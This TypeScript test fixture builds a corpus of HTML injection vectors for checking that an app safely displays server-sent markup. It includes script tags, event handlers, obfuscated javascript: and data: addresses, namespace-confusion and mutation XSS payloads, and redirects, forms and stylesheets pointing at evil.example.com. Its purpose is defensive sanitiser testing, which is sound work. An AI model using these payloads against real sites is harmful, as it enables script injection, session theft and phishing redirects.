/**
 * Markup a hostile or broken server may send, for every surface that shows server text (the
 * links page, order pages, messages, deals, shop information). A vector that runs calls
 * `alert(...)` or sets `window.__xss`; one that leaves calls the app page away or opens a window
 * by itself. Safe links ride along so a surface can check that good links still open.
 */

export interface Vector {
  /** Unique, short: shown when a vector fails. */
  id: string;
  /**
   * The group the vector was added under. It labels the markup and changes nothing in it.
   */
  kind: VectorKind;
  /**
   * Raw markup, often malformed on purpose. Closing a tag, adding quotes or reformatting changes
   * what the parser is given, and with it what the vector tests.
   */
  html: string;
}

/**
 * Groups the vectors by the way they act. `add` accepts only these names, so a new group has to be
 * listed here before a vector can use it.
 */
export type VectorKind =
  | "script"
  | "handler"
  | "script address"
  | "data address"
  | "namespace"
  | "mutation"
  | "srcdoc"
  | "refresh"
  | "base"
  | "form"
  | "window-open"
  | "browser call"
  | "link escape"
  | "style escape";

/** Markers the vectors set when they run. */
export const XSS_MARK = "__xss";
/**
 * Has no quotes, spaces or angle brackets, so it fits unquoted as an attribute value, inside
 * double quotes, inside a single-quoted script string and as the text of a script element.
 */
const RUN = "alert(1)";
/**
 * Sets the flag on the top window, so that it is found there even when the markup is drawn in a
 * frame of the same origin. The name is spelled out and has to stay equal to `XSS_MARK`.
 */
const MARK = "top.__xss=1";

/** "javascript:" written in the ways parsers and filters have been fooled with. */
const SCRIPT_SCHEMES: [name: string, scheme: string][] = [
  ["plain", "javascript:"],
  ["mixed case", "JaVaScRiPt:"],
  ["leading space", " javascript:"],
  ["leading controls", "\u0001\u0002javascript:"],
  ["tab inside", "java\tscript:"],
  ["newline inside", "java\nscript:"],
  ["tab entity", "java&Tab;script:"],
  ["newline entity", "java&#10;script:"],
  ["decimal entities", "&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;"],
  ["decimal, no semicolons", "&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58"],
  ["zero-padded decimal", "&#0000106&#0000097vascript:"],
  ["hex entities", "&#x6A;&#x61;&#x76;&#x61;script&#x3A;"],
  ["hex, no semicolons", "&#x6A&#x61&#x76&#x61script&#x3A"],
  ["named colon", "javascript&colon;"],
  ["vbscript", "vbscript:"],
];

/**
 * Rows 0, 1 and 2 are also picked by position further down, so new rows belong at the end. An
 * address must hold no double quote, since it is placed inside double-quoted attributes; row 0
 * must hold no single quote either, as it also goes into a quoted `window.open` argument.
 */
const DATA_ADDRESSES: [name: string, address: string][] = [
  ["html", "data:text/html,<script>alert(1)</script>"],
  ["html base64", "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="],
  ["svg", "data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>"],
  ["mixed case", "DaTa:text/html,<script>alert(1)</script>"],
  ["entity colon", "data&colon;text/html,<script>alert(1)</script>"],
  ["javascript type", "data:text/javascript,alert(1)"],
];

/**
 * Builds the corpus from constants alone, so each call gives the same vectors in the same order.
 * Rows that share a kind sit in tables and are added by a loop; the others are added one by one.
 */
function vectors(): Vector[] {
  const list: Vector[] = [];
  // Ids are not compared here, so a repeated one would go in silently. The kind is not part of the
  // id: a new id has to differ from those of the other groups too.
  const add = (kind: VectorKind, id: string, html: string) => {
    list.push({ id, kind, html });
  };

  // Script tags.
  add("script", "script", `<script>${RUN}</script>`);
  // The code comes from another host, so a run shows neither as an alert nor as the mark; what can
  // be watched for is the request.
  add("script", "script src", '<script src="https://evil.example.com/x.js"></script>');
  // HTML tag names are matched without regard to case, so this is the same element to the parser
  // but not to a case-sensitive text search.
  add("script", "script upper case", `<SCRIPT>${MARK}</SCRIPT>`);
  // The slash stands where a space would: after it the parser reads `src` as an ordinary
  // attribute.
  add("script", "script slash attr", "<script/src=data:,alert(1)></script>");
  // Deleting the inner tags once, as plain text, joins the pieces around them into a working
  // script element. It catches a clean-up that makes a single pass over the text.
  add("script", "script split", `<scr<script>ipt>${RUN}</scr</script>ipt>`);
  add("script", "script in attribute break", `<p title="x"><script>${MARK}</script></p>`);
  add("script", "script module", `<script type="module">${RUN}</script>`);
  // Without an end tag the rest of the input becomes script text, including any markup that a
  // surface puts after it.
  add("script", "script unclosed", `<script>${RUN}`);
  // Inside svg the element belongs to the SVG namespace and its `tagName` stays in lower case, so
  // a comparison with "SCRIPT" does not find it.
  add("script", "svg script", `<svg><script>${RUN}</script></svg>`);
  // An SVG script takes its address from `href`, not from `src`.
  add("script", "svg script href", '<svg><script href="data:,alert(1)"></script></svg>');
  // The HTML parser knows nothing of script comments: the first end tag closes the script, and the
  // svg with its handler is then ordinary markup.
  add("script", "script comment trick", `<script>/*</script><svg onload=${RUN}>*/</script>`);

  // Event handlers, as the parser takes them: quoted, unquoted, odd separators.
  const handlers: [string, string][] = [
    ["img onerror", `<img src=x onerror=${RUN}>`],
    ["img onerror quoted", `<img src="x" onerror="${MARK}">`],
    ["img slash separator", `<img/src=x/onerror=${RUN}>`],
    ["img onerror entity", `<img src=x onerror="&#97;lert(1)">`],
    ["img upper case handler", `<IMG SRC=x ONERROR=${RUN}>`],
    ["body onload", `<body onload=${RUN}>`],
    ["svg onload", `<svg onload=${RUN}>`],
    ["svg inner onload", `<svg><g onload=${RUN}></g></svg>`],
    ["input autofocus onfocus", `<input autofocus onfocus=${RUN}>`],
    ["details ontoggle", `<details open ontoggle=${RUN}><summary>s</summary></details>`],
    ["video source onerror", `<video><source onerror=${RUN}></video>`],
    ["audio onerror", `<audio src=x onerror=${RUN}></audio>`],
    ["marquee onstart", `<marquee onstart=${RUN}>m</marquee>`],
    ["div onmouseover", `<div onmouseover="${MARK}">hover</div>`],
    ["a onclick", `<a onclick="${MARK}">tap</a>`],
    ["button onclick", `<button onclick="${MARK}">tap</button>`],
    ["style onload", `<style onload=${RUN}></style>`],
    ["iframe onload", `<iframe onload=${RUN}></iframe>`],
    ["object onerror", `<object data=x onerror=${RUN}></object>`],
    ["animation start", `<style>@keyframes k{}</style><p style="animation:k 1s" onanimationstart=${RUN}>p</p>`],
    ["transition end", `<p style="transition:color 1ms" ontransitionend=${RUN}>p</p>`],
    ["focus via tabindex", `<p tabindex=1 autofocus onfocus=${RUN}>p</p>`],
    ["onpointerenter", `<p onpointerenter=${RUN}>p</p>`],
    ["onbeforetoggle popover", `<p popover id=pp onbeforetoggle=${RUN}>p</p><button popovertarget=pp>tap</button>`],
    ["custom element handler", `<x-widget onclick=${RUN}>tap</x-widget>`],
    ["handler with newline name break", `<img src=x\nonerror=${RUN}>`],
    ["handler after junk quote", `<img src=x" onerror=${RUN}//>`],
    ["handler in svg image", `<svg><image href=x onerror=${RUN} /></svg>`],
    ["onscrollend", `<div style="overflow:auto;height:10px" onscrollend=${RUN}><p>a</p><p>b</p></div>`],
    ["math handler", `<math onclick=${RUN}><mi>x</mi></math>`],
  ];
  // The rows differ in when they act. Load and error handlers need no help, while click, hover and
  // popover rows wait for the matching gesture, so drawing the markup alone does not exercise
  // them. The image rows count on the relative address x not yielding an image; if it did,
  // `onerror` would stay silent.
  for (const [id, html] of handlers) add("handler", id, html);

  // Script addresses in every attribute that takes an address.
  for (const [name, scheme] of SCRIPT_SCHEMES) {
    // The spelling varies while the attribute stays the same. The parser decodes character
    // references in attribute values, and the URL parser drops tabs and newlines, so the row with
    // the tab entity ends up as a plain script address although its source text does not contain
    // that word.
    add("script address", `a href ${name}`, `<a href="${scheme}${RUN}">tap</a>`);
  }
  // Takes the first six spellings, from "plain" to "newline inside", which use raw characters and
  // no entities. Inserting a row among them in the table changes which ones are tried here.
  for (const [name, scheme] of SCRIPT_SCHEMES.slice(0, 6)) {
    // An area is a link only through an image that uses its map, hence the image whose `usemap`
    // names the map m.
    add(
      "script address",
      `area href ${name}`,
      `<img usemap=#m src=x><map name=m><area href="${scheme}${RUN}" alt=tap></map>`,
    );
    // Text in svg is placed by its baseline: at the default y of 0 it would lie above the visible
    // box, so y=20 gives the test something to tap.
    add("script address", `svg xlink ${name}`, `<svg><a xlink:href="${scheme}${RUN}"><text y=20>tap</text></a></svg>`);
  }
  // Here the address is mostly the plain one and the attribute varies, the reverse of the loops
  // above. A check that looks at `href` alone would miss `action`, `formaction`, `data` and
  // `poster`. In the url-encoded row the percent sequence sits in the script part, which browsers
  // decode before running it.
  const addressAttributes: [string, string][] = [
    ["iframe src", `<iframe src="javascript:${RUN}"></iframe>`],
    ["embed src", `<embed src="javascript:${RUN}">`],
    ["object data", `<object data="javascript:${RUN}"></object>`],
    ["form action", `<form action="javascript:${RUN}"><button>tap</button></form>`],
    ["button formaction", `<button formaction="javascript:${RUN}">tap</button>`],
    ["svg a href", `<svg><a href="javascript:${RUN}"><text y=20>tap</text></a></svg>`],
    ["math href", `<math href="javascript:${RUN}"><mi>tap</mi></math>`],
    ["math mtext href", `<math><mtext href="javascript:${RUN}">tap</mtext></math>`],
    ["link href", `<link rel=stylesheet href="javascript:${RUN}">`],
    ["img src", `<img src="javascript:${RUN}">`],
    ["video poster", `<video poster="javascript:${RUN}"></video>`],
    ["base href script", `<base href="javascript:${RUN}//"><a href="x">tap</a>`],
    ["svg use href", `<svg><use href="javascript:${RUN}"/></svg>`],
    ["svg feImage", `<svg><filter><feImage href="javascript:${RUN}"/></filter></svg>`],
    ["a href url-encoded", `<a href="javascript:%61lert(1)">tap</a>`],
    ["a href in srcset", `<img srcset="javascript:${RUN}">`],
    ["isindex action", `<isindex action="javascript:${RUN}" type=image>`],
  ];
  for (const [id, html] of addressAttributes) add("script address", id, html);

  // Data addresses.
  for (const [name, address] of DATA_ADDRESSES) {
    // Each address is tried as a link, which needs a tap, and as a frame, which loads by itself:
    // six rows give twelve vectors.
    add("data address", `a href data ${name}`, `<a href="${address}">tap</a>`);
    add("data address", `iframe ${name}`, `<iframe src="${address}"></iframe>`);
  }
  add("data address", "object data address", `<object data="${DATA_ADDRESSES[0]![1]}"></object>`);
  add("data address", "embed", `<embed src="${DATA_ADDRESSES[1]![1]}">`);
  add("data address", "svg use data", `<svg><use href="${DATA_ADDRESSES[2]![1]}#x"/></svg>`);
  add("data address", "script src data", "<script src='data:text/javascript,alert(1)'></script>");

  // Namespace confusion between HTML, SVG and MathML.
  const namespaces = [
    "<svg><style><img src=x onerror=alert(1)></style></svg>",
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
    "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>",
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>">',
    "<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>",
    "<math><annotation-xml encoding=text/html><img src=x onerror=alert(1)></annotation-xml></math>",
    '<svg><desc><svg><title><img src=x onerror="alert(1)"></title></svg></desc></svg>',
    "<math><style><img src=x onerror=alert(1)></style></math>",
    "<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>",
    "<svg><animate onbegin=alert(1) attributeName=x dur=1s>",
    '<svg><set attributeName="onload" to="alert(1)" /></svg>',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)" /><text y=20>tap</text></a></svg>',
    '<svg><a><set attributeName="href" to="https://evil.example.com/" /><text y=20>tap</text></a></svg>',
    '<svg><a><animate attributeName="xlink:href" to="javascript:alert(1)" /><text y=20>tap</text></a></svg>',
    "<math><maction actiontype=statusline xlink:href=javascript:alert(1)>tap<mtext>x</mtext></maction></math>",
  ];
  // In HTML the content of a style element is plain text, but inside svg or math it is parsed as
  // markup. In the first row the img is therefore a real element with a live handler, not style
  // text. Ids count from 1 by position, so a row inserted in the middle renumbers those after it.
  for (const [i, html] of namespaces.entries()) add("namespace", `namespace ${i + 1}`, html);

  // Mutation forms: markup that reads differently once serialised and parsed again.
  const mutations = [
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    "<listing>&lt;img src=1 onerror=alert(1)&gt;</listing>",
    "<xmp><img src=x onerror=alert(1)></xmp>",
    "<title><img src=x onerror=alert(1)></title>",
    "<textarea><img src=x onerror=alert(1)></textarea>",
    "<noembed><img src=x onerror=alert(1)></noembed>",
    "<noframes><img src=x onerror=alert(1)></noframes>",
    "<template><img src=x onerror=alert(1)></template>",
    "<!--><img src=x onerror=alert(1)>-->",
    "<!-- --!><img src=x onerror=alert(1)>-->",
    "<?xml ?><img src=x onerror=alert(1)>",
    "<img src=`x` onerror=alert(1)>",
    '<a title="&lt;/a&gt;&lt;img src=x onerror=alert(1)&gt;">tap</a>',
    "<style><style/><img src=x onerror=alert(1)>",
    "<table><style><img src=x onerror=alert(1)></style></table>",
    "<select><template><style><img src=x onerror=alert(1)></style></template></select>",
    '<div id="x"></div><template shadowrootmode="open"><img src=x onerror=alert(1)></template>',
    "<plaintext><img src=x onerror=alert(1)>",
    "<iframe><img src=x onerror=alert(1)></iframe>",
    '<a href="https://brindlecove.example.com/"><form><a href="javascript:alert(1)">tap</a></form></a>',
  ];
  // The first row shows the principle. Parsed without scripting, the img is only text inside the
  // title attribute; parsed with scripting, noscript holds raw text up to its first end tag, and
  // the img after that becomes an element. Markup checked in one mode and shown in the other
  // therefore changes its meaning.
  for (const [i, html] of mutations.entries()) add("mutation", `mutation ${i + 1}`, html);

  // srcdoc.
  add("srcdoc", "srcdoc", `<iframe srcdoc="<script>${RUN}</script>"></iframe>`);
  // The parser decodes the attribute once, so the frame receives the same script element as in the
  // vector before, though the source text shows no inner tag.
  add("srcdoc", "srcdoc entities", '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>');
  // Holds no script element, so it gets past a check of the inner document that looks for script
  // tags only.
  add("srcdoc", "srcdoc img", '<iframe srcdoc="<img src=x onerror=alert(1)>"></iframe>');
  // Neither alerts nor sets the mark: it shows only in the address of the top page.
  add(
    "srcdoc",
    "srcdoc top navigation",
    "<iframe srcdoc=\"<script>top.location='https://evil.example.com/'</script>\"></iframe>",
  );

  // Meta refresh.
  add("refresh", "meta refresh away", '<meta http-equiv="refresh" content="0;url=https://evil.example.com/">');
  add("refresh", "meta refresh script", '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">');
  // As in the other refresh rows, the 0 is a delay in seconds, so the vector does not wait for a
  // tap.
  add(
    "refresh",
    "meta refresh data",
    '<meta http-equiv="refresh" content="0;url=data:text/html,<script>alert(1)</script>">',
  );
  // A meta tag ends the svg while parsing, so it becomes an ordinary HTML meta element in spite of
  // where it was written.
  add(
    "refresh",
    "meta refresh in svg",
    '<svg><meta http-equiv="refresh" content="0;url=https://evil.example.com/"></svg>',
  );
  // Runs nothing and leads nowhere. If it took effect on the app page, the policy would block that
  // page's own later loads, so the sign to look for is something that stops working.
  add("refresh", "meta csp", '<meta http-equiv="Content-Security-Policy" content="default-src \'none\'">');

  // Base.
  add("base", "base href", '<base href="https://evil.example.com/"><a href="page">tap</a>');
  // The link names no target of its own and takes `_top` from the base element, so looking at the
  // link alone does not reveal it.
  add("base", "base target", '<base target="_top"><a href="https://brindlecove.example.com/">tap</a>');
  // Unlike meta, base does not end the svg: it stays an SVG-namespace element of that name and
  // does not change how addresses resolve.
  add("base", "base in svg", '<svg><base href="https://evil.example.com/"></base></svg>');

  // Forms.
  add("form", "form action away", '<form action="https://evil.example.com/"><button>tap</button></form>');
  add(
    "form",
    "form target top",
    '<form action="https://evil.example.com/" target="_top"><input type=submit value=tap></form>',
  );
  // The button stands outside the form and is tied to it by the id f alone, so neither its own
  // attributes nor its ancestors show where a tap leads.
  add(
    "form",
    "button form attribute",
    '<form id=f action="https://evil.example.com/"></form><button form=f>tap</button>',
  );
  // An image input submits like a button. It brings no form along, so its address counts only
  // where the surface itself sits inside one.
  add("form", "input formaction", '<input type=image formaction="https://evil.example.com/" src=x>');
  // Sends nothing to any server. Submitted inside a dialog it closes that dialog, so it matters
  // where a surface is shown in one.
  add("form", "form method dialog", "<form method=dialog><button>tap</button></form>");

  // Window-open calls, which the rewrite turns into browser calls.
  add("window-open", "window.open script", `<button onclick="window.open('javascript:${RUN}')">tap</button>`);
  // The address contains no quotes of its own, so it leaves both the script string and the
  // attribute around it intact.
  add("window-open", "window.open data", `<a onclick="window.open('${DATA_ADDRESSES[0]![1]}')">tap</a>`);
  // With `_self` the call navigates the page it runs in instead of opening another window.
  add(
    "window-open",
    "window.open self",
    "<button onclick=\"window.open('https://evil.example.com/','_self')\">tap</button>",
  );
  // A third argument follows the target, so a pattern written for one or two arguments does not
  // match this call.
  add(
    "window-open",
    "window.open top features",
    "<a onclick=\"window.open('https://evil.example.com/','_top','width=1')\">tap</a>",
  );
  // The first call is an ordinary one. Only the statement after it alerts, which happens if the
  // handler is kept whole instead of being reduced to its address.
  add(
    "window-open",
    "window.open then script",
    `<button onclick="window.open('https://brindlecove.example.com/');${RUN}">tap</button>`,
  );
  // A script address inside a script address: taking the outer call apart still leaves an inner
  // address that has to be judged.
  add("window-open", "window.open in href", `<a href="javascript:window.open('javascript:${RUN}')">tap</a>`);
  // The quotes are swapped compared with the calls above, so a pattern that expects single-quoted
  // arguments passes over it.
  add("window-open", "window.open double quotes", '<a onclick=\'window.open("javascript:alert(1)","_top")\'>tap</a>');

  // browser(...) calls, which survive as links for the app's browser.
  add("browser call", "browser script", `<a href="#" onclick="browser('javascript:${RUN}')">tap</a>`);
  // In the base64 form the address shows no angle brackets, so a search for tags in it finds
  // nothing.
  add("browser call", "browser data", `<a onclick="browser('${DATA_ADDRESSES[1]![1]}')">tap</a>`);
  add("browser call", "browser self", "<a onclick=\"browser('https://evil.example.com/','_self')\">tap</a>");
  // The call sits on a span, so handling that covers only anchors and buttons leaves it as it is.
  add("browser call", "browser top", "<span onclick=\"browser('https://evil.example.com/','_top')\">tap</span>");
  add("browser call", "browser then script", `<a onclick="browser('https://brindlecove.example.com/');${RUN}">tap</a>`);
  add("browser call", "browser in script href", `<a href="javascript:browser('javascript:${RUN}')">tap</a>`);
  // The quotes are entities in the source, but the parser decodes them before the handler is
  // compiled, so the call is the same as in the first vector of this group.
  add("browser call", "browser entity quotes", '<a onclick="browser(&#39;javascript:alert(1)&#39;)">tap</a>');
  // Has no scheme or host, so its destination depends on the page against which it is resolved.
  add("browser call", "browser relative", "<a onclick=\"browser('/vendors/x')\">tap</a>");
  // A browser does nothing with these attributes by itself. The vector acts only where the app's
  // own code turns `data-href` and `data-target` into a link.
  add("browser call", "data-href script", `<span data-href="javascript:${RUN}" data-target="_self">tap</span>`);
  add("browser call", "data-href top", '<span data-href="https://evil.example.com/" data-target="_top">tap</span>');
  // The id is percent-encoded markup. It comes to life only if the id is decoded and then written
  // into the page as HTML.
  add(
    "browser call",
    "router call odd id",
    "<a onclick=\"route('/jane?id=%22%3E%3Cimg%20src%3Dx%20onerror%3Dalert(1)%3E')\">tap</a>",
  );

  // Link escapes: forms of links that could navigate the app page itself.
  const linkEscapes: [string, string][] = [
    ["target self", '<a href="https://evil.example.com/" target="_self">tap</a>'],
    ["target top", '<a href="https://evil.example.com/" target="_top">tap</a>'],
    ["target parent", '<a href="https://evil.example.com/" target="_parent">tap</a>'],
    ["target named frame", '<a href="https://evil.example.com/" target="app">tap</a>'],
    ["two hrefs", '<a href="https://evil.example.com/first" href="javascript:alert(1)">tap</a>'],
    ["two hrefs script first", '<a href="javascript:alert(1)" href="https://evil.example.com/">tap</a>'],
    [
      "area",
      '<img usemap="#m2" src=x width=50 height=50><map name="m2"><area shape=rect coords="0,0,50,50" href="https://evil.example.com/" alt=tap></map>',
    ],
    [
      "svg a xlink",
      '<svg width=80 height=30><a xlink:href="https://evil.example.com/"><text y=20>tap</text></a></svg>',
    ],
    [
      "svg a href target",
      '<svg width=80 height=30><a href="https://evil.example.com/" target="_top"><text y=20>tap</text></a></svg>',
    ],
    ["marketplace look-alike", '<a href="https://weedmaps.com.evil.example/">tap</a>'],
    ["marketplace in query", '<a href="https://evil.example.com/?u=weedmaps.com">tap</a>'],
    ["protocol-relative", '<a href="//evil.example.com/">tap</a>'],
    ["relative path", '<a href="/vendors/other">tap</a>'],
    ["fragment", '<a href="#footer">tap</a>'],
    ["ping", '<a href="https://brindlecove.example.com/" ping="https://evil.example.com/">tap</a>'],
    ["download", '<a href="https://evil.example.com/x.apk" download>tap</a>'],
    ["frameset", '<frameset onload=alert(1)><frame src="https://evil.example.com/"></frameset>'],
    ["dialog over the app", '<dialog open style="position:fixed;inset:0;z-index:2147483647">over</dialog>'],
    ["command show-modal", '<button commandfor="dd" command="show-modal">tap</button><dialog id="dd">modal</dialog>'],
    [
      "popover manual",
      '<div popover="manual" id="pm" style="inset:0;width:100vw;height:100vh">over</div><button popovertarget="pm">tap</button>',
    ],
    ["portal", '<portal src="https://evil.example.com/"></portal>'],
    ["object html", '<object data="https://evil.example.com/" type="text/html"></object>'],
  ];
  // Most rows run no script, so the sign is the app page's address after a tap. Of two equal
  // attributes the parser keeps the first, so swapping the two hrefs changes which address counts.
  // The look-alike rows contain the marketplace's name in a longer host name and in a query, where
  // a plain text search finds it although the host is a different one. The dialog and popover rows
  // go nowhere but can cover the app.
  for (const [id, html] of linkEscapes) add("link escape", id, html);

  // Style escapes: a page's styles reaching the app around it.
  const styleEscapes: [string, string][] = [
    ["hide footer", "<style>#footer{display:none!important}</style>"],
    ["hide everything", "<style>*{display:none!important}</style>"],
    ["no pointer events", "<style>*{pointer-events:none!important}</style>"],
    ["fixed cover", '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">cover</div>'],
    [
      "fixed cover by class",
      "<style>.c{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:red}</style><div class=c>cover</div>",
    ],
    [
      "host fixed",
      "<style>:host{position:fixed!important;inset:0!important;z-index:2147483647!important;background:red!important}</style>",
    ],
    ["host hidden", "<style>:host{display:none!important}</style>"],
    ["root variables", "<style>:root,html,body{--footer-height:0px!important;--color:red!important}</style>"],
    ["import foreign", "<style>@import url(https://evil.example.com/x.css);</style>"],
    ["foreign sheet", '<link rel="stylesheet" href="https://evil.example.com/x.css">'],
    ["preload", '<link rel="preload" as="script" href="https://evil.example.com/x.js">'],
    ["font face", "<style>@font-face{font-family:x;src:url(https://evil.example.com/f.woff)}*{font-family:x}</style>"],
    [
      "sticky footer cover",
      '<div style="position:sticky;bottom:0;height:2000px;z-index:2147483647;background:red">cover</div>',
    ],
    ["huge translate", '<div style="transform:translateY(100vh) scale(5);background:red">cover</div>'],
    [
      "absolute negative",
      '<div style="position:absolute;top:-2000px;left:0;width:100vw;height:5000px;z-index:2147483647;background:red">cover</div>',
    ],
    ["body background", "<style>body,html{background:red!important}</style>"],
    ["header hidden", "<style>#header,header{visibility:hidden!important}</style>"],
    ["overlay hidden", "<style>#overlay{display:none!important}</style>"],
    ["expression", '<div style="width:expression(alert(1))">old ie</div>'],
    ["behaviour url", '<div style="behavior:url(https://evil.example.com/x.htc)">old ie</div>'],
  ];
  // Nearly all rows act through styles alone, so they have to be judged by the state of the app
  // around the surface: whether the footer still shows, takes taps and keeps its height and
  // colours. The `:host` rows match only if the markup is drawn in a shadow root, where an
  // important declaration inside wins over the outer rules for the host element.
  for (const [id, html] of styleEscapes) add("style escape", id, html);
  return list;
}

/**
 * Built once, when the module loads, and shared by its importers. The readonly type stops entries
 * from being added or replaced, but the fields of a vector remain writable, so a test should not
 * alter them.
 */
export const INJECTION_CORPUS: readonly Vector[] = vectors();

/** A link that must still open, with its target, from a page that also holds the vectors. */
export function safeLink(n: number): { html: string; url: string; target: "_system" | "_blank" } {
  const url = `https://brindlecove.example.com/safe/${n}`;
  // The parity of n picks the target, so consecutive numbers cover both: 4 gives `_system` and 3
  // gives `_blank`.
  const target = n % 2 === 0 ? "_system" : "_blank";
  // The address and target are returned beside the markup, so a test can compare what was opened
  // without parsing the link again. The class lets it find these links among the vectors.
  return { html: `<p><a class="safe-link" href="${url}" target="${target}">Safe link ${n}</a></p>`, url, target };
}
